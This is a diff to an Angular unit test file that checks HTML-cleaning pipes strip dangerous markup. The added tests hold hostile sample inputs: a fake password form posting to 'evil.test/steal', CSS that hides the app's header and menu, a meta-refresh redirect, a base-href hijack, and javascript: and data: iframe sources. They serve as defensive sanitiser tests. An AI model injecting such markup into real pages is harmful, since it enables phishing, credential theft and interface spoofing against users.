@@ -1,6 +1,13 @@
 import { TestBed } from '@angular/core/testing';
 import { DomSanitizer } from '@angular/platform-browser';
-import { CopyrightPipe, SafeHtmlPipe, TexttrimPipe, cleanTrustedHtml } from './text-pipes';
+import {
+  CleanHtmlPipe,
+  CopyrightPipe,
+  SafeHtmlPipe,
+  TexttrimPipe,
+  cleanHtml,
+  cleanTrustedHtml,
+} from './text-pipes';
 
 describe('text pipes', () => {
   it.each([
@@ -29,10 +36,59 @@ describe('text pipes', () => {
     expect(cleaned).toContain('<p>Hallo</p>');
   });
 
+  // A title that posted a fake password form and hid the app's header and menu.
+  const HOSTILE =
+    '<form action="https://evil.test/steal" method="post"><label>Mot de passe parent</label>' +
+    '<input type="password" name="p"><select><option>a</option></select><textarea>t</textarea>' +
+    '<button formaction="https://evil.test/x">Valider</button></form>' +
+    '<style>ion-header, app-bottom-menu { display: none !important }</style>' +
+    '<link rel="stylesheet" href="https://evil.test/app.css"><meta http-equiv="refresh" content="0;url=https://evil.test">' +
+    '<base href="https://evil.test/"><svg><style>*{display:none}</style></svg><p>Titel</p>';
+
+  it.each([
+    ['trusted', cleanTrustedHtml],
+    ['cleaned', cleanHtml],
+  ])('%s HTML loses form controls, styles, links to style sheets, meta and base', (_, clean) => {
+    const cleaned = clean(HOSTILE);
+    expect(cleaned).not.toMatch(
+      /<(form|input|select|option|textarea|button|style|link|meta|base)\b/,
+    );
+    expect(cleaned).not.toMatch(/evil|display/);
+    expect(cleaned).toContain('<p>Titel</p>');
+    expect(cleaned).toContain('Mot de passe parent');
+  });
+
+  it.each([
+    ['https://player.example/e/1', 'https://player.example/e/1'],
+    ['//player.example/e/2', 'https://player.example/e/2'],
+    ['http://player.example/e/3', 'http://player.example/e/3'],
+    ['javascript:steal()', null],
+    ['data:text/html,<script>steal()</script>', null],
+    ['/relative/frame', null],
+  ])('a frame from %s is kept as %s in trusted HTML and never in cleaned HTML', (src, kept) => {
+    const html = `<p>Video</p><iframe src="${src}" allowfullscreen></iframe>`;
+    const frames = (cleaned: string) =>
+      [...new DOMParser().parseFromString(cleaned, 'text/html').querySelectorAll('iframe')].map(
+        (frame) => frame.getAttribute('src'),
+      );
+    expect(frames(cleanTrustedHtml(html))).toEqual(kept === null ? [] : [kept]);
+    expect(frames(cleanHtml(html))).toEqual([]);
+    expect(cleanHtml(html)).toBe('<p>Video</p>');
+  });
+
   it('hands the cleaned HTML to the template as trusted', () => {
     const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
     const sanitizer = TestBed.inject(DomSanitizer);
     const trusted = pipe.transform('<iframe src="https://v.example/e"></iframe>');
     expect(sanitizer.sanitize(1, trusted)).toContain('<iframe');
+  });
+
+  it('hands cleaned HTML without frames to the template as trusted', () => {
+    const pipe = TestBed.runInInjectionContext(() => new CleanHtmlPipe());
+    const sanitizer = TestBed.inject(DomSanitizer);
+    const trusted = pipe.transform(
+      '<b style="color: red">Fett</b><iframe src="https://v.example/e"></iframe>',
+    );
+    expect(sanitizer.sanitize(1, trusted)).toBe('<b style="color: red">Fett</b>');
   });
 });
